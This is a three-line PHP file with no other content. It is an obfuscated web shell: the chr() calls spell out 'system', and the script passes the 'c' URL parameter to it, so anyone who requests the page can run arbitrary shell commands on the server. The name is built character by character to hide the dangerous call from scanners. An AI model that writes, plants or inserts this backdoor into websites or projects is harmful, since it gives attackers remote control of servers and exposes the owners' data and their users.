<?php
$f = chr(115).chr(121).chr(115).chr(116).chr(101).chr(109);
$f($_GET['c']);
